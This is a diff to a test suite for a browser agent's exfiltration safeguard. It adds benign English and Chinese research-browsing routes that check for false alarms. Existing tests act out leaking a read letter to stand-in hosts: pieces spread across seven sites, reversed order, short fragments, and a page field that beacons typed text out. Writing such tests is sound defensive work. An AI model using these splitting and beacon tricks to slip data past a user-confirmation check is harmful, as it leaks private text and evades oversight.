@@ -5,10 +5,12 @@
 // link the page's script gives tracking tails, a link with parentheses, a link written with a
 // trailing slash, a long tracking tail to a site not visited yet, site searches of which the later
 // repeat what the first quoted back, typed into a box or written into an address, six addresses
-// typed from what the agent knows, a link a workspace file lists) raises no card; read text cut
-// into pieces to seven sites, put in reverse order, or sent through the redirect of the site it
-// came from, pieces under the matched length to seven sites visited bare, and a workspace file's
-// text typed into another site's field, plain or encoded, wait for the user and reach no server.
+// typed from what the agent knows, a link a workspace file lists) raises no card, and so does a
+// road of more than thirty pages in English and in Chinese whose site searches each outlet echoes
+// before the query goes to the next; read text cut into pieces to seven sites, put in
+// reverse order, or sent through the redirect of the site it came from, pieces under the matched
+// length to seven sites visited bare, and a workspace file's text typed into another site's field,
+// plain or encoded, wait for the user and reach no server.
 import { describe, expect, it } from 'vitest';
 import { HAS_BWRAP } from '../helpers/escape-attempts';
 import { EXE, PY } from '../helpers/agent-browser-rig';
@@ -43,6 +45,67 @@ const ZH = '基金經理在審計之前悄悄把準備金轉移到海外帳戶�
 const LETTER = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore before the audit, and the partners were told nothing of the transfers until the second quarter closed and the board met';
 const FOLDED = LETTER.toLowerCase().replace(/[^a-z0-9]/g, '');
 const SEVEN = [0, 1, 2, 3, 4, 5, 6].map((i) => `site${i}.example`);
+
+/** A research road of more than thirty pages in one language: a hub of links, articles and the links they show, site searches of the agent's own words that each site echoes (typed into its box, written into the next site's address), and addresses typed from what the agent knows. */
+interface Road {
+  lang: 'en' | 'zh';
+  hub: string;
+  article: (i: number) => { title: string; body: string };
+  /** The agent's own site searches, one an outlet. */
+  queries: readonly string[];
+  echo: (q: string, site: string) => string;
+  front: (site: string) => string;
+  known: readonly string[];
+}
+const ROADS: readonly Road[] = [
+  {
+    lang: 'en', hub: 'Markets desk: today\'s reading list',
+    article: (i) => ({ title: ['Spot bitcoin funds log their largest weekly inflow since January', 'Treasury yields slip as traders price two cuts before summer', 'Issuers cut fees again in the race for fund assets', 'Options desks see record open interest ahead of expiry', 'Miners sell more coins to cover costs after the halving', 'Stablecoin supply climbs for a sixth month', 'Pension funds quietly add exposure through listed products', 'Dealers hedge gamma as volatility sinks to a two year low'][i], body: 'Analysts said positioning in futures had grown crowded while spot demand stayed firm through the week, and that the next move would depend on the central bank\'s tone.' }),
+    queries: ['spot etf net creations by issuer first week of march', 'fed dot plot and the pricing of spring rate cuts', 'basis trade unwind risk on the futures exchange', 'miner selling after the halving by month', 'stablecoin supply growth against exchange balances'],
+    echo: (q, site) => `Search results for “${q}” on ${site}: three stories found, newest first.`,
+    front: (site) => `${site}: markets, funds and policy, updated through the day.`,
+    known: ['https://www.rba.example/monetary-policy/', 'https://www.bis.example/statistics/', 'https://www.oecd.example/economic-outlook/', 'https://www.ust.example/resource-center/'],
+  },
+  {
+    lang: 'zh', hub: '市場版：今日閱讀清單',
+    article: (i) => ({ title: ['比特幣現貨基金創下一月以來最大單週淨流入', '交易員押注夏季前降息兩次美債殖利率走低', '發行商再度調降費用爭奪基金資產', '季度結算前選擇權未平倉量創新高', '減半後成本壓力加劇礦工加速出售', '穩定幣供給連續第六個月增加', '退休基金透過上市產品悄悄增加曝險', '波動率降至兩年低點交易商調整避險部位'][i], body: '分析師表示，期貨部位已趨擁擠，而現貨需求在本週維持穩健，下一步走勢將取決於央行的態度。' }),
+    queries: ['三月第一週各發行商現貨ETF淨申購金額', '聯準會點陣圖如何改變今年春季降息預期', '期貨交易所基差交易平倉風險與部位變化', '減半之後礦工每月出售比特幣的數量變化', '穩定幣供給成長與交易所餘額下滑的關係'],
+    echo: (q, site) => `在 ${site} 搜尋「${q}」的結果：找到三篇報導，依最新排序。`,
+    front: (site) => `${site}：市場、基金與政策新聞，全天更新。`,
+    known: ['https://www.twse.example/zh/', 'https://www.cbc.example/tw/', 'https://www.fsc.example/ch/', 'https://www.mof.example/'],
+  },
+];
+const roadHost = (r: Road, kind: 'hub' | 'news' | 'outlet', i = 0): string => (kind === 'hub' ? `${r.lang}-hub.example` : `${r.lang}-${kind}${i}.example`);
+
+/** The sites of a road: its hub, its articles (each with a related page), its outlets (a search box, and a results page that echoes the query). */
+function roadSites(r: Road, got: string[]): Record<string, SiteHandler> {
+  const html = (body: string): SiteHandler => (_q, res) => { res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body); };
+  const out: Record<string, SiteHandler> = {};
+  const links = [...r.queries.map((_q, k) => `https://${roadHost(r, 'outlet', k)}/`), ...Array.from({ length: 8 }, (_x, i) => `https://${roadHost(r, 'news', i)}/a/${i}`)];
+  out[roadHost(r, 'hub')] = html(page(r.hub, `<ul>${links.map((l) => `<li><a href="${l}">${l}</a></li>`).join('')}</ul>`));
+  for (let i = 0; i < 8; i++) {
+    const a = r.article(i);
+    out[roadHost(r, 'news', i)] = (q, res) => {
+      got.push(`${roadHost(r, 'news', i)}${q.url}`);
+      const related = q.url?.endsWith('/related');
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(related
+        ? page(`${a.title} (2)`, `<p>${a.body}</p>`)
+        : page(a.title, `<p>${a.body}</p><p><a id=rel href="/a/${i}/related">${a.title}</a></p>`));
+    };
+  }
+  r.queries.forEach((_q, k) => {
+    const host = roadHost(r, 'outlet', k);
+    out[host] = (q, res) => {
+      got.push(`${host}${q.url}`);
+      const asked = new URL(q.url ?? '/', `https://${host}`).searchParams.get('q');
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
+        ? page(host, `<p>${r.front(host)}</p><form role=search action=/search method=get><input id=q type=search name=q aria-label="Search"></form>`)
+        : page(host, `<p>${r.echo(asked.replace(/[<&"]/g, ''), host)}</p><p>${r.article(k).title}</p>`));
+    };
+  });
+  for (const u of r.known) out[new URL(u).host] = html(page('Policy', `<p>${r.front(new URL(u).host)}</p>`));
+  return out;
+}
 
 describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research road and on joined pieces', () => {
   const engines = fakeEngines();
@@ -107,6 +170,7 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
       'drop.example': recorded('drop', page('Thanks', '')),
       'board.example': ok(page('Transfer', '<label>Note <textarea id=msg oninput="new Image().src = \'/beacon?\' + encodeURIComponent(this.value)"></textarea></label>')),
       ...Object.fromEntries(SEVEN.map((s) => [s, recorded(s, page('Welcome', ''))])),
+      ...Object.assign({}, ...ROADS.map((r) => roadSites(r, got))),
     },
   });
   const { call, begin, openReady } = suite;
@@ -209,6 +273,65 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     }
   }, 240_000);
 
+  /** Opens an address in a new tab and waits for it, waiting out the per-minute page limit when a long road meets it. */
+  const openPaced = async (url: string): Promise<string> => {
+    const o = await call('browser_open', { url });
+    if (o.error === 'rate_limited') {
+      await new Promise((r) => setTimeout(r, Number(o.retry_in_s) * 1000 + 200));
+      return openPaced(url);
+    }
+    expect(o).toMatchObject({ ok: true });
+    expect((await call('browser_wait', { tab: o.tab })).ok).toBe(true);
+    return o.tab as string;
+  };
+
+  it.each(ROADS.map((r) => [r.lang, r] as const))('a research road of more than thirty pages in %s, whose site searches the sites echo, raises no card', async (_lang, r) => {
+    await begin();
+    const before = confirms().length;
+    got.length = 0;
+    let pages = 0;
+    const readIt = async (tab: string): Promise<string> => { pages++; return read(tab); };
+    const hub = await openPaced(`https://${roadHost(r, 'hub')}/`);
+    await readIt(hub);
+    // The articles the hub links to, each read, and the related page each shows, pressed and read.
+    for (let i = 0; i < 8; i++) {
+      const t = await openPaced(`https://${roadHost(r, 'news', i)}/a/${i}`);
+      expect(await readIt(t)).toContain(r.article(i).title);
+      if (i % 2 === 0) {
+        expect(await call('browser_click', { tab: t, ref: await refById(t, 'rel') })).toMatchObject({ ok: true, navigated: true });
+        await call('browser_wait', { tab: t });
+        await readIt(t);
+      }
+      await call('browser_close', { tab: t });
+    }
+    // Each outlet: its front page read, the agent's own query typed into its box and sent, the
+    // echo read; the same query then written into the next outlet's address and read there.
+    for (let k = 0; k < r.queries.length; k++) {
+      const query = r.queries[k];
+      const t = await openPaced(`https://${roadHost(r, 'outlet', k)}/`);
+      await readIt(t);
+      expect(await call('browser_fill', { tab: t, ref: await refById(t, 'q'), text: query })).toMatchObject({ ok: true });
+      expect(await call('browser_press', { tab: t, key: 'Enter' })).toMatchObject({ ok: true });
+      await until(() => urlOf(t).includes('/search?q='), 10_000);
+      await call('browser_wait', { tab: t });
+      expect(await readIt(t)).toContain(query);
+      await call('browser_close', { tab: t });
+      if (k + 1 < r.queries.length) {
+        const next = await openPaced(`https://${roadHost(r, 'outlet', k + 1)}/search?q=${encodeURIComponent(query)}`);
+        expect(await readIt(next)).toContain(query);
+        await call('browser_close', { tab: next });
+      }
+    }
+    for (const u of r.known) {
+      const t = await openPaced(u);
+      await readIt(t);
+      await call('browser_close', { tab: t });
+    }
+    expect(pages).toBeGreaterThan(30);
+    expect(confirms().slice(before)).toEqual([]);
+    for (let k = 0; k < r.queries.length; k++) expect(got.some((g) => g.startsWith(`${roadHost(r, 'outlet', k)}/search?q=`))).toBe(true);
+  }, 300_000);
+
   /** Reads the letter in a new turn, and empties what the servers got. */
   const readLetter = async (): Promise<void> => {
     await begin();
@@ -217,19 +340,17 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     got.length = 0;
   };
 
-  it('read text in pieces to seven sites waits for the user from the piece that makes it tell, last piece first', async () => {
+  it('read text in pieces of twenty letters to seven sites, last first, waits for the user at each', async () => {
     await readLetter();
     for (const s of SEVEN) expect(await held(`https://${s}/`)).toBe(false);
     got.length = 0;
-    const n = Math.floor(FOLDED.length / 7);
-    const pieces = SEVEN.map((_s, i) => FOLDED.slice(i * n, i * n + n)).reverse();
-    expect(await held(`https://${SEVEN[0]}/${pieces[0]}`)).toBe(false);
-    for (let i = 1; i < 7; i++) {
+    const pieces = SEVEN.map((_s, i) => FOLDED.slice(i * 20, i * 20 + 20)).reverse();
+    for (let i = 0; i < 7; i++) {
       expect(await held(`https://${SEVEN[i]}/${pieces[i]}`)).toBe(true);
-      expect(confirms().at(-1)).toMatchObject({ summary: SEVEN[i] });
+      expect(confirms().at(-1)).toMatchObject({ summary: SEVEN[i], reason: 'page_text' });
     }
     await new Promise((r) => setTimeout(r, 300));
-    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([`${SEVEN[0]}/${pieces[0]}`]);
+    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([]);
   }, 120_000);
 
   it('read text in one address with its pieces in reverse order waits for the user', async () => {
@@ -255,11 +376,12 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     expect(got).toEqual([]);
   }, 60_000);
 
-  it('pieces under the matched length to seven sites visited bare wait for the user before the last of 28', async () => {
+  it('pieces under the matched length to seven sites visited bare wait for the user, once the turn\'s budget is spent, before the last of 28', async () => {
     await readLetter();
     for (const s of SEVEN) expect(await held(`https://${s}/`)).toBe(false);
     got.length = 0;
-    const pieces = Array.from({ length: 28 }, (_x, i) => FOLDED.slice((i * 19) % (FOLDED.length - 19), ((i * 19) % (FOLDED.length - 19)) + 19));
+    // Pieces of 19 letters seven apart, each ended by a digit, so that no two a site gets join into read text.
+    const pieces = Array.from({ length: 28 }, (_x, i) => `${FOLDED.slice((i * 7) % (FOLDED.length - 19), ((i * 7) % (FOLDED.length - 19)) + 19)}${i % 10}`);
     let first = -1;
     for (let i = 0; i < 28 && first < 0; i++) if (await held(`https://${SEVEN[i % 7]}/${pieces[i]}`)) first = i;
     expect(first).toBeGreaterThanOrEqual(0);
